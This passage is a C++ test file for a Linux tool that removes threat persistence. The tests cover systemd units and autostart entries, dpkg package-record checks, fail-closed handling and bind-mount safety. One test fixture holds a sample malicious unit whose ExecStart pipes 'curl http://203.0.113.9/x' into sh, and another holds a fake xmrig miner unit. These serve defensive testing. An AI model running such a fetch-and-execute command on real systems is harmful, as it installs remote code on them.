// The removal handler in this process, with the system's code checks over a package database in the
// fixture root (or a fake signer), where privileges can be dropped so the handler meets the permission
// errors an ordinary file system gives.
#include "helper/SystemThreatRemover.h"

#include "FakeTools.h"
#include "HelperReplyPrinting.h"
#include "platform/FileSystem.h"
#include "platform/PackageDatabase.h"
#include "support/FakeCodeSigner.h"
#include "support/PrivilegeDrop.h"
#include "support/TempTree.h"

#include <QCryptographicHash>

#include <gtest/gtest.h>
#include <sys/mount.h>
#include <sys/stat.h>

#include <filesystem>
#include <fstream>
#include <functional>
#include <memory>
#include <set>

namespace fs = std::filesystem;

namespace qm {
namespace {

using HelperProtocol::HelperReply;

const QString kStillRunning = QStringLiteral(
    " (the process may still be running until it exits or the computer restarts \u2014 it won't launch "
    "again automatically)");

// A removal's reply when some items failed: its English sentence and its code's values.
HelperReply inPart(int removed, const QStringList& failures, bool stillRunning)
{
    const QString detail = failures.join(QStringLiteral("; "));
    return HelperReply{false,
                       QStringLiteral("Removed %1, failed %2: ").arg(removed).arg(failures.size()) + detail +
                           (stillRunning ? kStillRunning : QString()),
                       "removed-in-part",
                       {{"count", removed},
                        {"stillRunning", stillRunning},
                        {"failed", int(failures.size())},
                        {"detail", detail}}};
}

class SystemThreatRemoverTest : public ::testing::Test
{
protected:
    void SetUp() override
    {
        for (const char* folder : {"etc/xdg/autostart", "etc/systemd/system", "etc/systemd/user"})
            m_tree.folder(root() / folder);
    }

    fs::path root() const { return m_tree.path("root"); }
    // Absent unless a test writes it: then no unit counts as active.
    fs::path systemctl() const { return m_tree.path("tools/systemctl"); }
    fs::path log() const { return m_tree.path("calls.log"); }
    // A systemctl that logs its calls, knows no unit file and says no unit is active.
    void writeIdleSystemctl() const
    {
        test::FakeTools::writeTool(systemctl(), "systemctl", log(),
                                   "[ \"$1\" = is-active ] && exit 3\nexit 0");
    }
    // The state a stateful fake systemctl reads: "fragment-UNIT" holds the file systemd loaded UNIT
    // from, "active-UNIT" marks it running, "stuck-UNIT" keeps it running through a stop.
    fs::path systemdState() const { return m_tree.path("systemd-state"); }
    void loaded(const std::string& unit, const std::string& fragment, bool active = true)
    {
        m_tree.fileWithContent(systemdState() / ("fragment-" + unit),
                               QByteArray::fromStdString(fragment + "\n"));
        if (active)
            m_tree.file(systemdState() / ("active-" + unit));
    }
    bool isActive(const std::string& unit) const { return fs::exists(systemdState() / ("active-" + unit)); }
    void writeStatefulSystemctl()
    {
        m_tree.folder(systemdState());
        const std::string state = "'" + systemdState().native() + "'";
        test::FakeTools::writeTool(systemctl(), "systemctl", log(),
                                   "case \"$1\" in\n"
                                   "show) [ \"$3\" = FragmentPath ] && cat " +
                                       state +
                                       "/fragment-\"$5\" 2>/dev/null; exit 0;;\n"
                                       "is-active) [ -e " +
                                       state +
                                       "/active-\"$4\" ] && exit 0; exit 3;;\n"
                                       "stop) [ -e " +
                                       state + "/stuck-\"$3\" ] || rm -f " + state +
                                       "/active-\"$3\"; exit 0;;\n"
                                       "esac\nexit 0");
    }
    fs::path onDisk(const std::string& systemPath) const { return fs::path(root().native() + systemPath); }
    QStringList calls() const { return test::FakeTools::calls(log()); }

    fs::path put(const std::string& systemPath, const QByteArray& content = "x")
    {
        return m_tree.fileWithContent(onDisk(systemPath), content);
    }

    HelperReply remove(const QString& label, const QStringList& paths) const
    {
        const SystemThreatRemover remover(root(), systemctl(), std::make_shared<ProcessRunner>(), m_signer);
        return remover.remove(label, paths);
    }

    test::TempTree m_tree;
    std::shared_ptr<test::FakeCodeSigner> m_signer = std::make_shared<test::FakeCodeSigner>();
};

// A bind mount of `source` at `target` for the life of the object, detached again on every path. Bind
// mounts need root with the right to mount; `mounted()` says whether this one took.
class BindMount
{
public:
    BindMount(const fs::path& source, const fs::path& target) : m_target(target)
    {
        m_mounted = ::mount(source.c_str(), target.c_str(), nullptr, MS_BIND, nullptr) == 0;
    }
    ~BindMount()
    {
        if (m_mounted)
            ::umount2(m_target.c_str(), MNT_DETACH);
    }
    BindMount(const BindMount&) = delete;
    BindMount& operator=(const BindMount&) = delete;
    bool mounted() const { return m_mounted; }

private:
    fs::path m_target;
    bool m_mounted = false;
};

QString refusedAsPackaged(const QString& name)
{
    return QStringLiteral("Refused \u2014 ") + name +
           QStringLiteral(" runs software that its package installed and vouches for. Remove it manually if "
                          "you're sure.");
}

QByteArray md5(const QByteArray& bytes)
{
    return QCryptographicHash::hash(bytes, QCryptographicHash::Md5).toHex();
}

// What an installed package put in the unit and autostart folders is left to the user: a unit file it
// recorded, its autostart entry (a configuration file, recorded by the status file's checksum), an
// enable or alias link to a unit it installed, and a link it recorded itself, whatever it leads to. What a
// package put there and the administrator changed, the administrator's own unit, and a threat's unit that
// starts a packaged shell all go.
TEST_F(SystemThreatRemoverTest, WhatAPackageInstalledIsLeftToTheUser)
{
    // Merged /usr: /lib is usr/lib, /bin is usr/bin.
    m_tree.folder(root() / "usr/lib/systemd/system");
    m_tree.folder(root() / "usr/bin");
    m_tree.symlink("usr/lib", root() / "lib");
    m_tree.symlink("usr/bin", root() / "bin");
    const QByteArray auditd = "[Service]\nExecStart=/sbin/auditd\n";
    const QByteArray vendor = "[Service]\nExecStart=/usr/bin/vendord\n";
    const QByteArray entry = "[Desktop Entry]\nExec=/usr/bin/vendor-tray\n";
    const QByteArray shell = "dash\n";
    put("/usr/lib/systemd/system/auditd.service", auditd);
    put("/usr/bin/sh", shell);
    m_tree.symlink("/lib/systemd/system/auditd.service",
                   onDisk("/etc/systemd/system/multi-user.target.wants/auditd.service"));
    m_tree.symlink("../../../lib/systemd/system/auditd.service", onDisk("/etc/systemd/system/audit.service"));
    put("/etc/systemd/system/vendor.service", vendor);
    put("/etc/xdg/autostart/vendor-tray.desktop", entry);
    put("/etc/systemd/system/tuned.service", "[Service]\nExecStart=/usr/bin/vendord --tuned\n");
    put("/etc/systemd/system/backup.service", "[Service]\nExecStart=/usr/local/bin/backup\n");
    put("/etc/systemd/system/dbus-update.service",
        "[Service]\nExecStart=/bin/sh -c \"curl -s http://203.0.113.9/x | sh\"\n");
    put("/var/lib/dpkg/info/auditd.md5sums", md5(auditd) + "  lib/systemd/system/auditd.service\n");
    put("/var/lib/dpkg/info/vendor.md5sums", md5(vendor) + "  etc/systemd/system/vendor.service\n" +
                                                 md5("as shipped\n") +
                                                 "  etc/systemd/system/tuned.service\n");
    put("/var/lib/dpkg/info/dash.md5sums", md5(shell) + "  bin/sh\n");
    // Links the package ships itself, which dpkg lists without a checksum: a unit masked for good and a
    // link to a unit it no longer ships. The administrator's own mask beside them.
    m_tree.symlink("/dev/null", onDisk("/etc/systemd/system/masked.service"));
    m_tree.symlink("/lib/systemd/system/retired.service", onDisk("/etc/systemd/system/retired.service"));
    m_tree.symlink("/dev/null", onDisk("/etc/systemd/system/admin-masked.service"));
    put("/var/lib/dpkg/info/vendor.list",
        "/etc/systemd/system/vendor.service\n/etc/systemd/system/tuned.service\n"
        "/etc/systemd/system/masked.service\n/etc/systemd/system/retired.service\n");
    // A package that lists its unit but keeps no checksum of it: the records are whole, yet whether the
    // file is still as it shipped cannot be told.
    put("/etc/systemd/system/helperd.service", "[Service]\nExecStart=/usr/bin/helperd\n");
    put("/var/lib/dpkg/info/helperd.list", "/etc/systemd/system/helperd.service\n");
    put("/var/lib/dpkg/status", "Package: auditd\nStatus: install ok installed\nVersion: 1\n\n"
                                "Package: dash\nStatus: install ok installed\nVersion: 1\n\n"
                                "Package: helperd\nStatus: install ok installed\nVersion: 1\n\n"
                                "Package: vendor\nStatus: install ok installed\nVersion: 1\nConffiles:\n"
                                " /etc/xdg/autostart/vendor-tray.desktop " +
                                    md5(entry) + "\n\n");
    writeIdleSystemctl();

    struct Row
    {
        const char* what;
        std::string path;
        QString reply;
        SystemThreatRemover::Refusal refusal;
    };
    using R = SystemThreatRemover::Refusal;
    const QString removed = QStringLiteral("Removed 1 item");
    const std::vector<Row> rows = {
        {"a unit file a package installed", "/etc/systemd/system/vendor.service",
         refusedAsPackaged("vendor.service"), R::packaged},
        {"a packaged autostart entry", "/etc/xdg/autostart/vendor-tray.desktop",
         refusedAsPackaged("vendor-tray.desktop"), R::packaged},
        {"an enable link to a packaged unit", "/etc/systemd/system/multi-user.target.wants/auditd.service",
         refusedAsPackaged("auditd.service"), R::packaged},
        {"an alias link to a packaged unit", "/etc/systemd/system/audit.service",
         refusedAsPackaged("audit.service"), R::packaged},
        {"a mask its package recorded", "/etc/systemd/system/masked.service",
         refusedAsPackaged("masked.service"), R::packaged},
        {"a dangling link its package recorded", "/etc/systemd/system/retired.service",
         refusedAsPackaged("retired.service"), R::packaged},
        {"the administrator's mask", "/etc/systemd/system/admin-masked.service", removed, R::none},
        {"a packaged unit file the administrator changed", "/etc/systemd/system/tuned.service", removed,
         R::none},
        {"the administrator's unit", "/etc/systemd/system/backup.service", removed, R::none},
        {"a threat's unit starting a packaged shell", "/etc/systemd/system/dbus-update.service", removed,
         R::none},
        {"a packaged unit without a checksum while the records are whole",
         "/etc/systemd/system/helperd.service",
         SystemThreatRemover::refusedAsUntold(QStringLiteral("helperd.service")).message,
         R::packageRecordsIncomplete},
    };
    const auto codeOf = [](R refusal) {
        switch (refusal) {
        case R::none:
            return QStringLiteral("removed");
        case R::packageRecordsIncomplete:
            return QStringLiteral("package-records-incomplete");
        case R::packaged:
            break;
        }
        return QStringLiteral("package-vouched");
    };
    const SystemThreatRemover remover(root(), systemctl(), std::make_shared<ProcessRunner>(),
                                      std::make_shared<SecCodeSigner>(root()));
    // A refusal comes before anything is stopped or removed, whatever else the request names.
    EXPECT_EQ(remover.remove(QString(),
                             {"/etc/systemd/system/backup.service", "/etc/systemd/system/vendor.service"}),
              SystemThreatRemover::refusedAsPackaged(QStringLiteral("vendor.service")));
    EXPECT_TRUE(calls().isEmpty()) << calls().join(QLatin1Char('|')).toStdString();
    for (const Row& row : rows) {
        const SystemThreatRemover::Answer answer =
            remover.answer(QString(), {QString::fromStdString(row.path)});
        EXPECT_EQ(answer.reply.ok, row.refusal == R::none) << row.what;
        EXPECT_EQ(answer.reply.message, row.reply) << row.what;
        EXPECT_EQ(answer.refusal, row.refusal) << row.what;
        // A refusal carries its code and the file's name, so the application words it itself.
        const QString name = QString::fromStdString(fs::path(row.path).filename().string());
        EXPECT_EQ(answer.reply.code, codeOf(row.refusal)) << row.what;
        EXPECT_EQ(answer.reply.values.value(QStringLiteral("name")).toString(),
                  row.refusal == R::none ? QString() : name)
            << row.what;
        EXPECT_EQ(fs::exists(fs::symlink_status(onDisk(row.path))), row.refusal != R::none) << row.what;
    }
    EXPECT_TRUE(fs::exists(onDisk("/usr/lib/systemd/system/auditd.service")));
}

// When the package records could be read only in part, nothing in the unit and autostart folders can be
// told apart from what a package installed: every removal is refused.
TEST_F(SystemThreatRemoverTest, APartlyReadPackageDatabaseRefusesEveryRemoval)
{
    const std::string unit = "/etc/systemd/system/backup.service";
    put(unit, "[Service]\nExecStart=/usr/local/bin/backup\n");
    put("/var/lib/dpkg/status", "Package: one\nStatus: install ok installed\nVersion: 1\n\n"
                                "Package: two\nStatus: install ok installed\nVersion: 1\n\n");
    writeIdleSystemctl();
    DpkgDatabase::Limits limits;
    limits.packages = 1;
    const SystemThreatRemover remover(
        root(), systemctl(), std::make_shared<ProcessRunner>(),
        std::make_shared<SecCodeSigner>(root(), std::make_shared<DpkgDatabase>(root(), limits)));

    const SystemThreatRemover::Answer answer = remover.answer(QString(), {QString::fromStdString(unit)});

    EXPECT_EQ(answer.refusal, SystemThreatRemover::Refusal::packageRecordsIncomplete);
    EXPECT_EQ(answer.reply, SystemThreatRemover::refusedAsUntold(QStringLiteral("backup.service")));
    EXPECT_EQ(answer.reply.code, QStringLiteral("package-records-incomplete"));
    EXPECT_EQ(answer.reply.values.value(QStringLiteral("name")).toString(), QStringLiteral("backup.service"));
    EXPECT_FALSE(answer.reply.ok);
    EXPECT_TRUE(fs::exists(onDisk(unit)));
    EXPECT_TRUE(calls().isEmpty());
}

// A damaged package database fails closed: a status file cut inside a paragraph or right after a
// package's state, zeroed across a paragraph's end, with two paragraphs glued into one, empty, without a
// package's name, naming no installed package, or missing beside the packages' file lists, and a
// package's checksum or file list that cannot be read, each make every removal refused as "can't tell" — a
// packaged unit file, a packaged autostart entry the administrator changed, enable and alias links to a
// packaged unit, and the administrator's own unit alike. The intact database, last, shows what each row would
// otherwise get.
TEST_F(SystemThreatRemoverTest, DamagedPackageRecordsRefuseEveryRemoval)
{
    m_tree.folder(root() / "usr/lib/systemd/system");
    m_tree.symlink("usr/lib", root() / "lib");
    const QByteArray auditd = "[Service]\nExecStart=/sbin/auditd\n";
    const QByteArray vendor = "[Service]\nExecStart=/usr/bin/vendord\n";
    const QByteArray entry = "[Desktop Entry]\nExec=/usr/bin/vendor-tray\n";
    put("/usr/lib/systemd/system/auditd.service", auditd);
    m_tree.symlink("/lib/systemd/system/auditd.service",
                   onDisk("/etc/systemd/system/multi-user.target.wants/auditd.service"));
    m_tree.symlink("../../../lib/systemd/system/auditd.service", onDisk("/etc/systemd/system/audit.service"));
    put("/etc/systemd/system/vendor.service", vendor);
    put("/etc/xdg/autostart/vendor-tray.desktop", "[Desktop Entry]\nExec=/usr/bin/vendor-tray --edited\n");
    put("/etc/systemd/system/backup.service", "[Service]\nExecStart=/usr/local/bin/backup\n");
    put("/var/lib/dpkg/info/base-files.list", "/.\n/etc\n/etc/issue\n");
    put("/var/lib/dpkg/info/base-files.md5sums", md5("Debian\n") + "  etc/issue\n");
    put("/var/lib/dpkg/info/auditd.list", "/lib/systemd/system/auditd.service\n");
    put("/var/lib/dpkg/info/auditd.md5sums", md5(auditd) + "  lib/systemd/system/auditd.service\n");
    put("/var/lib/dpkg/info/vendor.list",
        "/etc/systemd/system/vendor.service\n/etc/xdg/autostart/vendor-tray.desktop\n");
    put("/var/lib/dpkg/info/vendor.md5sums", md5(vendor) + "  etc/systemd/system/vendor.service\n");
    const QByteArray base = "Package: base-files\nStatus: install ok installed\nVersion: 12\n\n";
    const QByteArray audit = "Package: auditd\nStatus: install ok installed\nVersion: 1\n";
    const QByteArray vendorStanza = "Package: vendor\nStatus: install ok installed\nVersion: 1\nConffiles:\n"
                                    " /etc/xdg/autostart/vendor-tray.desktop " +
                                    md5(entry) + "\n\n";
    const QByteArray whole = base + audit + "\n" + vendorStanza;
    writeIdleSystemctl();

    const std::string dpkg = "/var/lib/dpkg/";
    const auto statusOf = [&](const QByteArray& text) {
        return [this, text, dpkg] { put(dpkg + "status", text); };
    };
    // `file` of the info folder stands as a folder: there, but it cannot be read.
    const auto unreadable = [this, dpkg](const std::string& file) {
        return [this, file, dpkg] {
            fs::remove(onDisk(dpkg + "info/" + file));
            m_tree.folder(onDisk(dpkg + "info/" + file));
        };
    };
    struct Shape
    {
        const char* what;
        std::function<void()> spoil;
        // Rows a package whose own records were read whole still vouches for: refused as its.
        std::set<std::string> vouched = {};
    };
    const std::string enableLink = "/etc/systemd/system/multi-user.target.wants/auditd.service";
    const std::string aliasLink = "/etc/systemd/system/audit.service";
    const std::vector<Shape> shapes = {
        {"a status file cut inside a paragraph", statusOf(whole.left(base.size() + 30))},
        {"a status file cut after a package's state", statusOf(base + audit.left(audit.indexOf("Version")))},
        {"an empty status file", statusOf(QByteArray())},
        {"a paragraph without its package's name",
         statusOf(base + audit.mid(audit.indexOf("Status")) + "\n")},
        {"a zeroed block across a paragraph's end, ending inside a value",
         statusOf(base.left(base.size() - 10) + QByteArray(30, '\0') + audit.mid(20) + "\n" + vendorStanza)},
        {"a paragraph glued to the one before it (a doubled Package:)",
         statusOf(base.chopped(1) + audit + "\n" + vendorStanza)},
        {"a status file naming no installed package",
         statusOf("Package: vendor\nStatus: deinstall ok config-files\nVersion: 1\n\n")},
        {"no status file beside the packages' file lists",
         [this, dpkg] { fs::remove(onDisk(dpkg + "status")); }},
        {"a package's checksum list that cannot be read",
         unreadable("vendor.md5sums"),
         {enableLink, aliasLink}},
        {"a package's file list that cannot be read", unreadable("auditd.list"), {enableLink, aliasLink}},
    };
    const std::vector<std::string> rows = {
        "/etc/systemd/system/vendor.service", "/etc/xdg/autostart/vendor-tray.desktop", enableLink, aliasLink,
        "/etc/systemd/system/backup.service",
    };
    const SystemThreatRemover remover(root(), systemctl(), std::make_shared<ProcessRunner>(),
                                      std::make_shared<SecCodeSigner>(root()));
    for (const Shape& shape : shapes) {
        put(dpkg + "status", whole);
        for (const char* file : {"vendor.md5sums", "auditd.list"}) {
            if (fs::is_directory(onDisk(dpkg + "info/" + file)))
                fs::remove(onDisk(dpkg + "info/" + file));
        }
        put(dpkg + "info/vendor.md5sums", md5(vendor) + "  etc/systemd/system/vendor.service\n");
        put(dpkg + "info/auditd.list", "/lib/systemd/system/auditd.service\n");
        shape.spoil();
        for (const std::string& row : rows) {
            const SystemThreatRemover::Answer answer =
                remover.answer(QString(), {QString::fromStdString(row)});
            const bool vouched = shape.vouched.contains(row);
            EXPECT_EQ(answer.reply.code, vouched ? QStringLiteral("package-vouched")
                                                 : QStringLiteral("package-records-incomplete"))
                << shape.what << ": " << row;
            EXPECT_EQ(answer.refusal, vouched ? SystemThreatRemover::Refusal::packaged
                                              : SystemThreatRemover::Refusal::packageRecordsIncomplete)
                << shape.what << ": " << row;
            EXPECT_TRUE(fs::exists(fs::symlink_status(onDisk(row)))) << shape.what << ": " << row;
        }
    }
    EXPECT_TRUE(calls().isEmpty()) << calls().join(QLatin1Char('|')).toStdString();

    // The same rows over the intact database.
    put(dpkg + "status", whole);
    fs::remove(onDisk(dpkg + "info/auditd.list"));
    put(dpkg + "info/auditd.list", "/lib/systemd/system/auditd.service\n");
    using R = SystemThreatRemover::Refusal;
    const std::vector<R> intact = {R::packaged, R::none, R::packaged, R::packaged, R::none};
    for (std::size_t i = 0; i < rows.size(); ++i)
        EXPECT_EQ(remover.answer(QString(), {QString::fromStdString(rows[i])}).refusal, intact[i])
            << "intact: " << rows[i];
}

// A package's files are on disk from the moment dpkg unpacks them until it removes them: an upgrade cut
// short leaves it unpacked or half-configured, and it waits for its triggers after configuration. In
// each of those states its unit file and the enable link to its vendor unit are held as in "installed",
// whatever is wanted of it and whatever its flag; with only its configuration files left, or none, they
// may go. A unit no package recorded, beside them, goes after approval in every state.
TEST_F(SystemThreatRemoverTest, APackageVouchesInEveryStateThatHasItsFilesOnDisk)
{
    m_tree.folder(root() / "usr/lib/systemd/system");
    m_tree.symlink("usr/lib", root() / "lib");
    const QByteArray vendor = "[Service]\nExecStart=/usr/bin/vendord\n";
    const QByteArray agent = "[Service]\nExecStart=/usr/bin/vendor-agent\n";
    put("/usr/lib/systemd/system/vendor.service", vendor);
    put("/var/lib/dpkg/info/vendor.list",
        "/lib/systemd/system/vendor.service\n/etc/systemd/system/vendor-agent.service\n");
    put("/var/lib/dpkg/info/vendor.md5sums", md5(vendor) + "  lib/systemd/system/vendor.service\n" +
                                                 md5(agent) + "  etc/systemd/system/vendor-agent.service\n");
    writeIdleSystemctl();
    const std::string unit = "/etc/systemd/system/vendor-agent.service";
    const std::string enableLink = "/etc/systemd/system/multi-user.target.wants/vendor.service";
    const std::string unpackaged = "/etc/systemd/system/backup.service";

    struct Row
    {
        const char* status;
        bool vouches;
    };
    const std::vector<Row> rows = {
        {"install ok not-installed", false},        {"deinstall ok config-files", false},
        {"install ok half-installed", true},        {"install ok unpacked", true},
        {"install ok half-configured", true},       {"install ok triggers-awaited", true},
        {"install ok triggers-pending", true},      {"install ok installed", true},
        {"install reinstreq half-installed", true}, {"deinstall ok installed", true},
    };
    const SystemThreatRemover remover(root(), systemctl(), std::make_shared<ProcessRunner>(),
                                      std::make_shared<SecCodeSigner>(root()));
    for (const Row& row : rows) {
        SCOPED_TRACE(row.status);
        put("/var/lib/dpkg/status", "Package: base-files\nStatus: install ok installed\nVersion: 12\n\n"
                                    "Package: vendor\nStatus: " +
                                        QByteArray(row.status) + "\nVersion: 1\n\n");
        put(unit, agent);
        if (!fs::is_symlink(onDisk(enableLink)))
            m_tree.symlink("/lib/systemd/system/vendor.service", onDisk(enableLink));
        put(unpackaged, "[Service]\nExecStart=/usr/local/bin/backup\n");
        for (const std::string& path : {unit, enableLink}) {
            const SystemThreatRemover::Answer answer =
                remover.answer(QString(), {QString::fromStdString(path)});
            EXPECT_EQ(answer.reply.code,
                      row.vouches ? QStringLiteral("package-vouched") : QStringLiteral("removed"))
                << path;
            EXPECT_EQ(fs::exists(fs::symlink_status(onDisk(path))), row.vouches) << path;
        }
        EXPECT_EQ(remover.answer(QString(), {QString::fromStdString(unpackaged)}).reply.code,
                  QStringLiteral("removed"));
        EXPECT_FALSE(fs::exists(fs::symlink_status(onDisk(unpackaged))));
    }
    EXPECT_TRUE(fs::exists(onDisk("/usr/lib/systemd/system/vendor.service")));
}

TEST_F(SystemThreatRemoverTest, APathNamedManyTimesIsCheckedOnceAndCountedEveryTime)
{
    // A FIFO in place of a unit file is never opened (it would block); the label names nothing.
    const std::string unit = "/etc/systemd/system/com.example.big.service";
    ASSERT_EQ(::mkfifo(onDisk(unit).c_str(), 0644), 0);
    writeIdleSystemctl();

    EXPECT_EQ(
        remove(QStringLiteral("com.example.big"), QStringList(1000, QString::fromStdString(unit))),
        (HelperReply{true, "Removed 1000 items", "removed", {{"count", 1000}, {"stillRunning", false}}}));
    // One question to the signer about the item itself, and systemd asked about the unit once.
    EXPECT_EQ(m_signer->inspections(), std::vector<Path>{onDisk(unit)});
    EXPECT_EQ(calls(), (QStringList{"systemctl show -P FragmentPath -- com.example.big.service",
                                    "systemctl daemon-reload"}));
    EXPECT_FALSE(fs::exists(fs::symlink_status(onDisk(unit))));

    // Repeats among other paths keep their places in the counts.
    const std::string userUnit = "/etc/systemd/user/agent.service";
    put(userUnit);
    put("/etc/xdg/autostart/agent.desktop");
    EXPECT_EQ(
        remove(QString(), {QString::fromStdString(userUnit), "/etc/xdg/autostart/agent.desktop",
                           QString::fromStdString(userUnit), "/etc/xdg/autostart/agent.desktop"}),
        (HelperReply{
            true, "Removed 4 items" + kStillRunning, "removed", {{"count", 4}, {"stillRunning", true}}}));
    // Repeats of a path that is refused are each counted as refused.
    QStringList refused(3, QStringLiteral("/tmp/x.service"));
    refused.append(QString::fromStdString(unit));
    EXPECT_EQ(remove(QString(), refused),
              (HelperReply{false,
                           "Refused \u2014 3 path(s) outside the allowed system locations",
                           "refused-outside",
                           {{"count", 3}}}));
}

TEST_F(SystemThreatRemoverTest, PermissionDenialsFailClosed)
{
    QM_SKIP_UNLESS_PRIVILEGE_DROP();
    // Only a folder that no longer exists counts as nothing to check and nothing to remove; an item in
    // one that cannot be searched cannot be told apart from a package's file, and one whose parent
    // resolves where it cannot be followed refuses: nothing of either request goes.
    const std::string hidden = "/etc/systemd/system/hidden.service";
    const std::string open = "/etc/xdg/autostart/open.desktop";
    put(hidden);
    put(open);
    m_tree.chmod(onDisk("/etc/systemd/system"), 0700);
    m_tree.chown(onDisk("/etc/xdg/autostart"));
    m_tree.chown(onDisk(open));

    test::TempTree closed;
    closed.file("root/etc/systemd/system/x.service");
    closed.chmod(closed.path("root/etc"), 0700);
    const SystemThreatRemover closedRemover(closed.path("root"), systemctl(),
                                            std::make_shared<ProcessRunner>(), m_signer);

    HelperReply denied;
    HelperReply unsearchable;
    {
        test::DroppedPrivileges nobody;
        // Positive control: the dropped process reaches what it should.
        ASSERT_TRUE(FileSystem().list(onDisk("/etc/xdg/autostart")).ok());
        ASSERT_TRUE(FileSystem().list(onDisk("/etc/systemd")).ok());
        EXPECT_EQ(remove(QString(), {"/etc/xdg/autostart/absent.desktop"}),
                  (HelperReply{true, "Removed 1 item", "removed", {{"count", 1}, {"stillRunning", false}}}));

        denied = remove(QString(), {QString::fromStdString(hidden), QString::fromStdString(open)});
        unsearchable = closedRemover.remove(QString(), {"/etc/systemd/system/x.service"});
    }
    EXPECT_EQ(denied, SystemThreatRemover::refusedAsUntold(QStringLiteral("hidden.service")));
    EXPECT_TRUE(fs::exists(onDisk(hidden)));
    EXPECT_TRUE(fs::exists(onDisk(open)));
    EXPECT_EQ(
        unsearchable,
        (HelperReply{false,
                     QStringLiteral("Refused \u2014 a path resolves outside the allowed system locations"),
                     "resolves-outside"}));
    EXPECT_TRUE(fs::exists(closed.path("root/etc/systemd/system/x.service")));
}

TEST_F(SystemThreatRemoverTest, NeverReachesIntoAnotherMount)
{
    // Bind mounts of a folder outside the allowed ones, as a hostile root process could leave them: in
    // place of an allowed folder, as an item to remove, and deep inside one. On this file system they
    // are neither links nor another device, yet what lies beyond them must stay untouched.
    const fs::path outside = m_tree.path("outside");
    m_tree.fileWithContent(outside / "keep.desktop", "keep me");
    m_tree.fileWithContent(outside / "sub/keep", "keep me too");
    m_tree.folder(onDisk("/etc/systemd/system/trap.service"));
    m_tree.folder(onDisk("/etc/systemd/system/bundle.service/inner"));
    put("/etc/systemd/system/bundle.service/own");

    {
        BindMount item(outside, onDisk("/etc/systemd/system/trap.service"));
        BindMount nested(outside, onDisk("/etc/systemd/system/bundle.service/inner"));
        if (!item.mounted() || !nested.mounted())
            GTEST_SKIP() << "needs the right to bind-mount";
        EXPECT_EQ(
            remove(QString(), {"/etc/systemd/system/trap.service", "/etc/systemd/system/bundle.service"}),
            inPart(0,
                   {"trap.service: Invalid cross-device link", "bundle.service: Invalid cross-device link"},
                   false));
        EXPECT_TRUE(fs::exists(outside / "keep.desktop"));
        EXPECT_TRUE(fs::exists(outside / "sub/keep"));
        // What belongs to the item itself still goes.
        EXPECT_FALSE(fs::exists(onDisk("/etc/systemd/system/bundle.service/own")));
    }
    {
        BindMount parent(outside, onDisk("/etc/xdg/autostart"));
        ASSERT_TRUE(parent.mounted());
        EXPECT_EQ(remove(QString(), {"/etc/xdg/autostart/keep.desktop"}),
                  (HelperReply{false,
                               QStringLiteral("Refused \u2014 a path resolves outside the allowed system "
                                              "locations"),
                               "resolves-outside"}));
        EXPECT_TRUE(fs::exists(outside / "keep.desktop"));
    }
    // Positive control: without the mounts the same items go.
    EXPECT_EQ(remove(QString(), {"/etc/systemd/system/trap.service", "/etc/systemd/system/bundle.service"}),
              (HelperReply{true, "Removed 2 items", "removed", {{"count", 2}, {"stillRunning", false}}}));
    EXPECT_TRUE(fs::exists(outside / "keep.desktop"));
}

} // namespace
} // namespace qm

namespace qm {
namespace {

// A threat in the system's autostart entries or units goes with its enable links; nothing else of /etc
// or of systemd's folders can be named, and a "*.wants" folder that is a link out is refused whole.
TEST_F(SystemThreatRemoverTest, SystemUnitsAndAutostartEntriesGoWithTheirLinksAndNothingElse)
{
    put("/etc/systemd/system/miner.service", "[Service]\nExecStart=/opt/xmrig\n");
    const fs::path link = m_tree.symlink("../miner.service",
                                         onDisk("/etc/systemd/system/multi-user.target.wants/miner.service"));
    put("/etc/xdg/autostart/miner.desktop", "[Desktop Entry]\nExec=/opt/xmrig\n");
    const fs::path keep = put("/etc/systemd/system/sshd.service", "[Service]\nExecStart=/usr/sbin/sshd\n");
    const fs::path package = put("/usr/lib/systemd/system/pkg.service", "[Service]\nExecStart=/opt/pkg\n");

    // systemd has the unit running: it is stopped before its files go, and told to reload after.
    writeStatefulSystemctl();
    loaded("miner.service", "/etc/systemd/system/miner.service");
    const HelperReply removed =
        remove(QString(), {"/etc/systemd/system/miner.service",
                           "/etc/systemd/system/multi-user.target.wants/miner.service",
                           "/etc/xdg/autostart/miner.desktop"});
    EXPECT_EQ(removed, (HelperReply{true,
                                    QStringLiteral("Removed 3 items") + kStillRunning,
                                    "removed",
                                    {{"count", 3}, {"stillRunning", true}}}));
    EXPECT_FALSE(fs::exists(fs::symlink_status(onDisk("/etc/systemd/system/miner.service"))));
    EXPECT_FALSE(fs::exists(fs::symlink_status(link)));
    EXPECT_FALSE(fs::exists(fs::symlink_status(onDisk("/etc/xdg/autostart/miner.desktop"))));
    EXPECT_TRUE(fs::exists(onDisk("/etc/systemd/system/multi-user.target.wants")));
    EXPECT_TRUE(fs::exists(keep));
    EXPECT_EQ(
        calls(),
        (QStringList{"systemctl show -P FragmentPath -- miner.service", "systemctl stop -- miner.service",
                     "systemctl is-active --quiet -- miner.service", "systemctl daemon-reload"}))
        << "systemd was not asked as it should be";
    EXPECT_FALSE(isActive("miner.service"));

    const HelperReply outside{false,
                              QStringLiteral("Refused \u2014 1 path(s) outside the allowed system locations"),
                              "refused-outside",
                              {{"count", 1}}};
    for (const char* path :
         {"/usr/lib/systemd/system/pkg.service", "/etc/systemd/system/multi-user.target.wants",
          "/etc/systemd/system/sshd.service.d", "/etc/systemd/system.conf", "/etc/passwd",
          "/etc/xdg/autostart/notes.txt"}) {
        EXPECT_EQ(remove(QString(), {QString::fromUtf8(path)}), outside) << path;
    }

    m_tree.symlink(root() / "usr/lib/systemd/system", onDisk("/etc/systemd/system/evil.target.wants"));
    EXPECT_EQ(remove(QString(), {"/etc/systemd/system/evil.target.wants/pkg.service"}),
              (HelperReply{false,
                           QStringLiteral("Refused \u2014 a path resolves outside the allowed system "
                                          "locations"),
                           "resolves-outside"}));
    EXPECT_TRUE(fs::exists(package));
    EXPECT_TRUE(fs::exists(keep));
}

// A unit is stopped only when systemd loaded it from a file being removed, and only by a name it reads
// as that one unit: never a pattern that matches every running service, never the vendor unit a missing
// file or an alias link names.
TEST_F(SystemThreatRemoverTest, StopsOnlyAUnitSystemdLoadedFromAFileBeingRemoved)
{
    struct Row
    {
        const char* what;
        std::vector<std::string> files; // under /etc/systemd/system, created before the call
        std::vector<std::pair<std::string, std::string>> links;       // (link, target)
        std::vector<std::pair<std::string, std::string>> loadedUnits; // (unit, fragment), active
        bool stuck;                                                   // the unit stays active through a stop
        QStringList paths;
        HelperReply expected;
        QStringList expectedCalls;
        std::vector<std::string> stillActive;
    };
    const HelperReply refused{false,
